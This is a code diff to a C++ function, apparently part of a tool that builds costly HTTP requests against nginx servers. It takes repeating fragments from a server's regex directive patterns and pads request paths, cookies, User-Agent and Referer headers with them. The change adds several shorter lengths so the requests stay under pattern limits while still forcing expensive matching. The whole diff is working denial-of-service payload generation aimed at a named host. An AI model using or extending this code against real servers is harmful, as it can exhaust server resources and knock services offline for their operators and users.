@@ -470,15 +470,19 @@ std::vector<std::string> nginxSearchCostlyRequests(const std::string& directives
   std::vector<std::string> out;
   for (const auto& p : nginx::directivePatterns(directives)) {
     const auto units = nginxSearchUnits(p);
+    // A run that drives a pattern to its limit ends the request at that pattern: shorter runs
+    // keep the costliest below their limits, on every pattern and turn.
     for (std::size_t k = 0; k < units.size() && k < 3; ++k) {
-      std::string run;
-      while (run.size() + units[k].size() < kLine) run += units[k];
-      out.push_back("GET /" + run + "%20%01 HTTP/1.1\r\nHost: " + host + "\r\nConnection: close\r\n\r\n");
-      std::string raw = run;  // headers carry the run undecoded
-      for (std::size_t at = raw.find("%20"); at != std::string::npos; at = raw.find("%20", at + 1)) raw.replace(at, 3, " ");
-      const std::string head = "GET / HTTP/1.1\r\nHost: " + host + "\r\n";
-      out.push_back(head + "Cookie: " + raw + " !\r\nX: " + raw + " !\r\nConnection: close\r\n\r\n");
-      out.push_back(head + "User-Agent: " + raw + " !\r\nReferer: http://" + raw + " !\r\nConnection: close\r\n\r\n");
+      for (const std::size_t length : {kLine, kLine / 4, kLine / 16}) {
+        std::string run;
+        while (run.size() + units[k].size() < length) run += units[k];
+        out.push_back("GET /" + run + "%20%01 HTTP/1.1\r\nHost: " + host + "\r\nConnection: close\r\n\r\n");
+        std::string raw = run;  // headers carry the run undecoded
+        for (std::size_t at = raw.find("%20"); at != std::string::npos; at = raw.find("%20", at + 1)) raw.replace(at, 3, " ");
+        const std::string head = "GET / HTTP/1.1\r\nHost: " + host + "\r\n";
+        out.push_back(head + "Cookie: " + raw + " !\r\nX: " + raw + " !\r\nConnection: close\r\n\r\n");
+        out.push_back(head + "User-Agent: " + raw + " !\r\nReferer: http://" + raw + " !\r\nConnection: close\r\n\r\n");
+      }
     }
   }
   return out;
